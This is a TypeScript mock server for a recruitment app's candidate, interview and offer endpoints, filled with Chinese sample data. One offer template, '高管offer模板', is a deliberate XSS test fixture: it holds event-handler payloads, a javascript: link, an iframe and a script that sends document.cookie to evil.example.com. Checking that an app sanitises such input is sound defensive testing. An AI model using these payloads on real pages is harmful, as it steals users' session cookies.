/**
 * What a recruiter reads of one candidate (header, labels, résumé tables, pictures, interviews
 * with each interviewer's evaluation, offers and their templates) and of one post (its details,
 * candidates and referral code), and what the app changes: eliminating a candidate, moving one
 * to another step, evaluating an interview and its photos.
 */
import type { Hono } from 'hono'
import type { DemoContext } from '../context.ts'
import { qrCodePng } from '../qr-code.ts'
import { asRecord, asText, readForm } from '../form.ts'
import type { DemoCandidate, DemoPost, RecruitmentStore } from './recruitment.ts'

const HIRE993 = '/Api/MobileHIRE993Api'
const HIRE989 = '/Api/MobileHIRE989Api'

export interface DemoEvaluation {
  KPName: string
  ResultType: -1 | 0 | 1 | 2
  ResultData: string
  ReplyTime: string
  /** Photos sent with the evaluation. */
  photos: string[]
}

export interface DemoInterviewRound {
  CandidateID: number
  ProcessName: string
  ProcessTypeCode: string
  SerialNo: number
  PlanDate: string
  InterviewWay: string
  Remark: string
  evaluations: DemoEvaluation[]
}

export interface DemoOffer {
  CandidateID: number
  CreateTime: string
  preHiredate: string
  OfferType: string
  Creator: string
  copied: string[]
  ValidPeriod: number
}

/** A saved evaluation, as the app sent it. */
export type DemoAssessment = Record<string, string>

export interface RecruitmentDetails {
  rounds: DemoInterviewRound[]
  offers: DemoOffer[]
  assessments: DemoAssessment[]
  /** Candidates taken out of the process: résumé ID → archive type and reason. */
  archived: Map<number, { FilingType: string; ArchiveReason: string }>
}

/** The steps of the hiring process a candidate may be moved to, as the server lists them. */
const PROCESS_STEPS = [
  { ProcessTypeCode: '01', SerialNo: 11 },
  { ProcessTypeCode: '02', SerialNo: 21 },
  { ProcessTypeCode: '02', SerialNo: 22 },
  { ProcessTypeCode: '03', SerialNo: 31 },
]

/** The process tag a state of `EditState` puts the candidate at. */
const TAG_OF_STATE: Readonly<Record<string, string>> = { '0': 'CS01', '11': 'CS02', '21': 'MS01', '22': 'MS01', '31': 'MS02' }

const OFFER_TEMPLATES: Readonly<Record<string, string>> = {
  标准offer模板: `<h3 style="text-align: center">录用通知书</h3><p>您好：</p><p>感谢您对本公司的关注。经过面试，我们很高兴地通知您，您已被录用。</p><table border="1" style="border-collapse: collapse; width: 100%"><tr><th>项目</th><th>内容</th></tr><tr><td>报到时间</td><td>入职当日 09:00</td></tr><tr><td>报到地点</td><td>深圳市南山区科技园 A 座 12 楼人力资源部</td></tr><tr><td>试用期</td><td>3 个月</td></tr></table><p>详情请见 <a href="https://www.example.com/onboarding">入职须知</a>。</p>`,
  校招offer模板: `<h3 style="text-align: center">校园招聘录用通知</h3><p>恭喜你通过我司校园招聘的全部考核！</p><p>请于毕业后携带毕业证、学位证原件到公司报到。</p>`,
  // A template someone pasted from elsewhere: the app must show its text and nothing else.
  高管offer模板: `<h3>高级管理岗位聘用意向书</h3><p onclick="alert(1)">薪酬与股权方案面议。</p><img src="x" onerror="document.body.innerHTML='hacked'"><script>fetch('https://evil.example.com/?c=' + document.cookie)</script><p><a href="javascript:alert(document.cookie)">确认接受</a></p><iframe src="https://evil.example.com"></iframe>`,
}

const COLOURS = ['#e6f4ff', '#fff7e6', '#f6ffed', '#fff0f6']

/** A picture attachment: a page with a title and a few lines, as an SVG data URL. */
function documentPicture(title: string, index: number): string {
  const lines = Array.from({ length: 5 }, (_, at) => `<rect x="16" y="${60 + at * 18}" width="${128 - (at % 2) * 30}" height="8" rx="4" fill="#c8d3e0"/>`).join('')
  const svg = `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 160 200" width="160" height="200"><rect width="160" height="200" fill="${COLOURS[index % COLOURS.length]}"/><text x="16" y="38" font-size="16" fill="#1294f3" font-family="sans-serif">${title}</text>${lines}</svg>`
  return `data:image/svg+xml;base64,${Buffer.from(svg).toString('base64')}`
}

const pad = (n: number) => String(n).padStart(2, '0')
const moment = (date: Date, hours = 10, minutes = 0) =>
  `${date.getFullYear()}-${pad(date.getMonth() + 1)}-${pad(date.getDate())}T${pad(hours)}:${pad(minutes)}:00`

const COLLEAGUES = ['刘洋', '周杰', '李娜']

export function seedRecruitmentDetails(candidates: readonly DemoCandidate[], now: Date = new Date()): RecruitmentDetails {
  const day = (offset: number) => new Date(now.getFullYear(), now.getMonth(), now.getDate() + offset)
  const rounds: DemoInterviewRound[] = []
  const offers: DemoOffer[] = []
  candidates.forEach((candidate, index) => {
    const evaluations = (): DemoEvaluation[] => [
      { KPName: '张伟', ResultType: -1, ResultData: '', ReplyTime: '', photos: [] },
      ...COLLEAGUES.map((KPName, at): DemoEvaluation => ({
        KPName,
        ResultType: at as 0 | 1 | 2,
        ResultData: ['沟通顺畅，专业深度还需再看一轮。', '项目经验扎实，思路清晰，建议录用。', '与岗位要求差距较大。'][at],
        ReplyTime: moment(day(-1 - at), 17, 20 + at),
        photos: [],
      })),
    ]
    const round = (ProcessName: string, ProcessTypeCode: string, SerialNo: number, offset: number, InterviewWay: string, Remark: string) =>
      rounds.push({ CandidateID: candidate.ID, ProcessName, ProcessTypeCode, SerialNo, PlanDate: moment(day(offset), 9 + (index % 6), 30), InterviewWay, Remark, evaluations: evaluations() })
    round('', '01', 11, -3, '电话面试', '')
    round('部门面试', '02', 21, -1, '现场面试', '请携带作品集')
    if (index % 2 === 0) round('HR面试', '03', 31, 2, '视频面试', '腾讯会议 368-552-190')
    const offer = (OfferType: string, ValidPeriod: number, sentDaysAgo: number, copied: string[]) =>
      offers.push({ CandidateID: candidate.ID, CreateTime: moment(day(-sentDaysAgo), 15, 12), preHiredate: moment(day(14 - sentDaysAgo), 9, 0), OfferType, Creator: '张伟', copied, ValidPeriod })
    offer('标准offer模板', 25, 1, ['刘洋', '周杰'])
    offer('校招offer模板', 1, 6, [])
    offer('高管offer模板', -30, 9, ['李娜'])
  })
  return { rounds, offers, assessments: [], archived: new Map() }
}

/** The header rows: QQ, phone or e-mail by candidate, and two rows (phone, then QQ) for the first one. */
function headerRows(candidate: DemoCandidate, index: number, post: DemoPost | undefined) {
  const base = {
    Source: ['智联招聘', '前程无忧', '内部推荐', 'BOSS直聘'][index % 4],
    Name: candidate.Name,
    Sex: candidate.Sex,
    Age: candidate.Age ?? '',
    DegreeName: candidate.DegreeName,
    Marriage: index % 3 === 0 ? '已婚' : '未婚',
    PoliticalAffiliation: index % 4 === 1 ? '' : '群众',
    photo: candidate.Photo,
    JobName: post?.JobName ?? '',
  }
  const qq = String(10_000_000 + candidate.ID * 7)
  if (index === 0) return [{ ...base, qq: '', phone: candidate.Mobile, email: candidate.Email }, { ...base, qq, phone: '', email: '' }]
  const kind = index % 3
  return [{ ...base, qq: kind === 0 ? qq : '', phone: kind === 1 ? candidate.Mobile : '', email: candidate.Email }]
}

const LABELS = ['沟通能力强', '有管理经验', '稳定性好', '可立即到岗', '英语流利', '抗压能力强']

function resumeTables(candidate: DemoCandidate, post: DemoPost | undefined) {
  return [
    { TableName: '自我评价', data: [{ 评价: `${candidate.DegreeName}学历，做事认真负责。\n乐于学习新知识，适应能力强。\n希望在${post?.JobName ?? '新岗位'}上长期发展。` }] },
    {
      TableName: '工作经历',
      data: [
        { TableName: '工作经历', 公司名称: candidate.LatelyCompany || '自由职业', 职位: post?.JobName ?? '', 在职时间: '2021-07 至今' },
        { TableName: '工作经历', 公司名称: '华南数码股份有限公司', 职位: '助理', 在职时间: '2019-07 至 2021-06' },
      ],
    },
    { TableName: '教育经历', data: [{ 学校: '华南理工大学', 专业: '计算机科学与技术', 学历: candidate.DegreeName, 毕业时间: '2019-06' }] },
    { TableName: '证书', data: [] },
  ]
}

const SEX_CODES: Readonly<Record<string, string>> = { 女: '0', 男: '1' }

export function recruitmentDetailRoutes(app: Hono, { signedIn }: DemoContext, store: RecruitmentStore): void {
  const details = store.details
  const candidateOf = (id: unknown) => store.candidates.find((candidate) => String(candidate.ID) === asText(id))
  const postOf = (id: unknown) => store.posts.find((post) => String(post.ID) === asText(id))
  const notFound = { success: false, err: '简历不存在' }

  app.post(`${HIRE993}/GetResumeBasicInformation`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).ID)
    if (!candidate) return c.json(notFound)
    return c.json({ success: true, data: headerRows(candidate, store.candidates.indexOf(candidate), postOf(candidate.PostID)) })
  }))

  app.post(`${HIRE993}/GetResumeLabelInformation`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).ID)
    if (!candidate) return c.json(notFound)
    const from = candidate.ID % LABELS.length
    const data = [0, 1, 2].slice(0, 2 + (candidate.ID % 2)).map((at) => ({ LabelName: LABELS[(from + at) % LABELS.length] }))
    return c.json({ success: true, data })
  }))

  app.post(`${HIRE993}/GetCandidateDetails`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).ID)
    if (!candidate) return c.json(notFound)
    return c.json({ success: true, data: resumeTables(candidate, postOf(candidate.PostID)) })
  }))

  app.post(`${HIRE993}/GetResumeAttachment`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).ID)
    if (!candidate) return c.json(notFound)
    const files = candidate.ID % 5 === 4 ? [] : ['个人简历', '学历证书', '作品集']
    const data = files.map((title, at) => ({ Base64String: documentPicture(title, at), FileFullName: `${candidate.Name}-${title}.png` }))
    return c.json({ success: true, data })
  }))

  app.post(`${HIRE993}/GetInterviewRecordByResumeId`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).ID)
    if (!candidate) return c.json(notFound)
    const data = details.rounds
      .filter((round) => round.CandidateID === candidate.ID)
      .map(({ ProcessName, ProcessTypeCode, SerialNo, PlanDate, InterviewWay, Remark }) => ({ ProcessName, PlanDate, KPEmpName: '张伟,刘洋,周杰,李娜', InterviewWay, Remark, ProcessTypeCode, SerialNo }))
    return c.json({ success: true, data })
  }))

  app.post(`${HIRE993}/GetOfficeRecord`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).JLID)
    if (!candidate) return c.json(notFound)
    const data = details.offers
      .filter((offer) => offer.CandidateID === candidate.ID)
      .map(({ CandidateID: _id, copied, ...offer }) => ({ ...offer, EmpData: copied.map((EmpName) => ({ EmpName })) }))
    return c.json({ success: true, data })
  }))

  app.post(`${HIRE993}/OfferPreview`, signedIn(async (c) => {
    const template = OFFER_TEMPLATES[asText((await readForm(c)).OfferType)]
    return c.json(template === undefined ? { success: false, err: 'offer模板不存在' } : { success: true, data: template })
  }))

  // The server answers with the bare list of steps, no envelope.
  app.post(`${HIRE993}/GetProcessInfo`, signedIn(async (c) => {
    const candidate = candidateOf((await readForm(c)).JLID)
    return c.json(candidate ? PROCESS_STEPS : [])
  }))

  app.post(`${HIRE993}/EditState`, signedIn(async (c) => {
    const fields = await readForm(c)
    const candidate = candidateOf(fields.ID)
    const tag = TAG_OF_STATE[asText(fields.State)]
    if (!candidate || tag === undefined) return c.json({ success: false, err: '流程状态不存在' })
    candidate.ProcessTypeCode = tag
    return c.json({ success: true, err: '' })
  }))

  app.post(`${HIRE993}/EliminateCandidate`, signedIn(async (c) => {
    const fields = await readForm(c)
    const candidate = candidateOf(fields.ID)
    const FilingType = asText(fields.FilingType)
    if (!candidate) return c.json(notFound)
    if (FilingType !== '0' && FilingType !== '1') return c.json({ success: false, err: '请选择归档类型' })
    details.archived.set(candidate.ID, { FilingType, ArchiveReason: asText(fields.ArchiveReason) })
    // Out of every tag: the lists no longer find the candidate.
    candidate.ProcessTypeCode = ''
    const post = postOf(candidate.PostID)
    if (post) post.eliminated += 1
    return c.json({ success: true, err: '' })
  }))

  const roundOf = (JLID: unknown, code: unknown, serial: unknown) =>
    details.rounds.find((round) => String(round.CandidateID) === asText(JLID) && round.ProcessTypeCode === asText(code) && String(round.SerialNo) === asText(serial))

  app.post(`${HIRE993}/GetInterviewDetailsById`, signedIn(async (c) => {
    const fields = await readForm(c)
    const round = roundOf(fields.ID, fields.ProcessTypeCode, fields.SerialNo)
    const candidate = candidateOf(fields.ID)
    if (!round || !candidate) return c.json({ success: false, err: '面试记录不存在' })
    const colleague = (name: string) => store.posts.find((post) => post.Name === name)?.EmpPhoto ?? candidate.Photo
    return c.json({
      success: true,
      beCurrentData: {
        Name: candidate.Name,
        ProcessName: round.ProcessName,
        photo: candidate.Photo,
        JobName: postOf(candidate.PostID)?.JobName ?? '',
        KPName: round.evaluations.map((one) => one.KPName).join(','),
        PLanDate: round.PlanDate,
        InterviewWay: round.InterviewWay,
        Remark: round.Remark,
      },
      interviewData: {
        KPData: round.evaluations.map((one) => ({
          KPPhoto: colleague(one.KPName),
          KPName: one.KPName,
          ResultType: one.ResultType,
          ResultData: one.ResultData,
          AttFile: one.photos[0] ?? '',
          ReplyTime: one.ReplyTime,
        })),
      },
    })
  }))

  app.post(`${HIRE993}/SaveInterviewAssessment`, signedIn(async (c, employee) => {
    const fields = await readForm(c)
    const round = roundOf(fields.JLID, fields.ProcessTypeCode, fields.SerialNo)
    const ResultType = Number(asText(fields.ResultType))
    if (!round) return c.json({ success: false, err: '面试记录不存在' })
    if (![0, 1, 2].includes(ResultType) || asText(fields.ResultType) === '') return c.json({ success: false, err: '请选择建议' })
    if (asText(fields.Remark).trim() === '') return c.json({ success: false, err: '请填写面试评价' })
    details.assessments.push(Object.fromEntries(Object.entries(fields).map(([key, value]) => [key, asText(value)])))
    const own = round.evaluations.find((one) => one.KPName === employee.user.EmpName)
    if (own) Object.assign(own, { ResultType, ResultData: asText(fields.Remark), ReplyTime: moment(new Date(), new Date().getHours(), new Date().getMinutes()) })
    return c.json({ success: true, err: '' })
  }))

  app.post('/AppAttachment/InterviewFeedbackUpload', signedIn(async (c, employee) => {
    const body = await c.req.parseBody({ all: false })
    const round = roundOf(body.OriNo, body.ProcessTypeCode, body.SerialNo)
    if (body.ReceiptCode !== 'HIRE940' || body.AppCode !== 'HIRE940' || body.InterCode !== 'Mst' || !round) return c.json({ success: false, err: '附件参数错误' })
    const photos: string[] = []
    for (let at = 0; typeof body[`files[${at}]`] === 'object'; at += 1) {
      const file = body[`files[${at}]`] as Blob
      photos.push(`data:${file.type || 'image/jpeg'};base64,${Buffer.from(await file.arrayBuffer()).toString('base64')}`)
    }
    const own = round.evaluations.find((one) => one.KPName === employee.user.EmpName)
    if (own) own.photos.push(...photos)
    return c.json({ success: true, err: '', msg: `已上传${photos.length}张图片` })
  }))

  app.post(`${HIRE989}/GetPostDetails`, signedIn(async (c) => {
    const fields = await readForm(c)
    const post = postOf(fields.Id)
    if (fields.AppCode !== 'HIRE989' || fields.InterCode !== 'Mst') return c.json({ success: false, err: '单据参数错误' })
    if (!post) return c.json({ success: false, err: '岗位不存在', mst: [] })
    const { eliminated: _eliminated, ...row } = post
    return c.json({ success: true, mst: [{ ...row, PostStatus: String(post.PostStatus), ...postFacts(post) }] })
  }))

  app.post(`${HIRE989}/GetCandidateList`, signedIn(async (c) => {
    const fields = await readForm(c)
    if (fields.AppCode !== 'HIRE993' || fields.InterCode !== 'Mst') return c.json({ success: false, err: '单据参数错误' })
    const postId = asText(asRecord(fields.NewFilter).OutPostID)
    const griddata = store.candidates
      .filter((candidate) => String(candidate.PostID) === postId && candidate.ProcessTypeCode !== '')
      .map((candidate) => ({
        ID: candidate.ID,
        EmpPhoto: candidate.Photo,
        Name: candidate.Name,
        JobName: postOf(candidate.PostID)?.JobName ?? '',
        Sex: SEX_CODES[candidate.Sex] ?? '',
        age: candidate.Age ?? '',
        DegreeName: candidate.DegreeName,
        LatelyCompany: candidate.LatelyCompany,
        MatchedDegree: candidate.MatchedDegree,
      }))
    return c.json({ success: true, griddata, totalpages: 1, totalrecords: griddata.length })
  }))

  app.post(`${HIRE989}/GetQRCode`, signedIn(async (c) => {
    const post = postOf((await readForm(c)).ID)
    if (!post) return c.json({ success: false, msg: '岗位不存在' })
    if (post.PostStatus !== 1) return c.json({ success: false, msg: '仅内推岗位可分享' })
    // The sales post's code is not drawn yet: the app shows its own picture.
    if (post.ID === 504) return c.json({ success: true, base64: '', msg: '' })
    return c.json({ success: true, base64: qrCodePng(`${new URL(c.req.url).origin}/eHR/HIRE989/Moblie?id=${post.ID}`), msg: '' })
  }))
  // The enterprise messenger's ticket (`GetJsapiTicket`) is served with the helper pages' (routes/helpers.ts).
}

const DEPARTMENTS: readonly [string, string][] = [['工程师', '研发中心'], ['人力', '人力资源部'], ['销售', '销售部'], ['财务', '财务部'], ['生产', '生产一部'], ['客服', '客户服务部']]

/** What the post lists leave out of a post: its dates, departments and description. */
function postFacts(post: DemoPost) {
  const today = new Date()
  const day = (offset: number) => moment(new Date(today.getFullYear(), today.getMonth(), today.getDate() + offset), 9, 0)
  return {
    CreateTime: day(-12 - (post.ID % 5)),
    Begindate: day(-10),
    Enddate: day(50),
    DepartmentName: DEPARTMENTS.find(([part]) => post.JobName.includes(part))?.[1] ?? '行政部',
    OutDepartmentName: '深圳总部',
    Responsibility: `负责${post.JobName}岗位的日常工作；\n配合团队完成部门目标；\n参与流程改进与知识分享。`,
  }
}
